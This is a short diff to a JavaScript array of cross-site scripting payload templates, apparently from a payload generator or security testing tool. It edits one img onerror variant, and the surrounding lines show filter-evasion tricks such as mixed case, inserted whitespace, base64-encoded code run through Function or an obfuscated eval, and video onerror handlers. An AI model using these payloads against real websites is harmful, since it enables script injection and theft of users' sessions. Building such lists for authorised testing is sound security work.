@@ -99,7 +99,7 @@ const EVENT_HANDLERS = [
   ['html', (p) => `<img src=x oNeRrOr=${p}>`],
   ['html', (p) => `<img src=x onerror =${p}>`],
   ['html', (p) => `<img src=x onerror\n=\n${p}>`],
-  ['html', (p) => `<img src=x onerror=${p}/>`],
+  ['html', (p) => `<img src=x onerror=${p}// />`],
   ['html', (p) => `<img src=x onerror=Function(atob('${base64(p)}'))()>`],
   ['html', (p) => `<img src=x onerror=top[atob('ZXZhbA')](atob('${base64(p)}'))>`],
   ['html', (p) => `<video poster=x onerror=${p}><source src=x onerror=${p}></video>`],
